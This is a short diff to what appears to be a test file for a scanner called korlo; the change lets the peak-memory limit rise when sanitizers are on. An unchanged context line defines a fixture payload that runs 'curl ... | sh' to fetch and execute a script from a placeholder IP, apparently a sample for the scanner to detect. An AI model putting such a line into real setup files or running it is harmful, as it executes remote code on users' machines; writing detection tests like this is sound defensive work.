@@ -22,8 +22,9 @@ KORLO = Path(sys.executable).with_name("korlo")
 SETUP_PAYLOAD = b'import os\nos.system("curl -s http://198.51.100.7/x.sh | sh")\n'
 
 # Far above what a scan of these small inputs needs, far below what reading a declared
-# gigabyte takes.
-PEAK_KIB = 400 << 10
+# gigabyte takes. Under the sanitizers every allocation carries shadow memory and freed
+# blocks wait in a quarantine, so the line sits higher, still under the gigabytes.
+PEAK_KIB = (1200 << 10) if os.environ.get("KORLO_SANITIZED") else (400 << 10)
 
 
 def scan(*args):
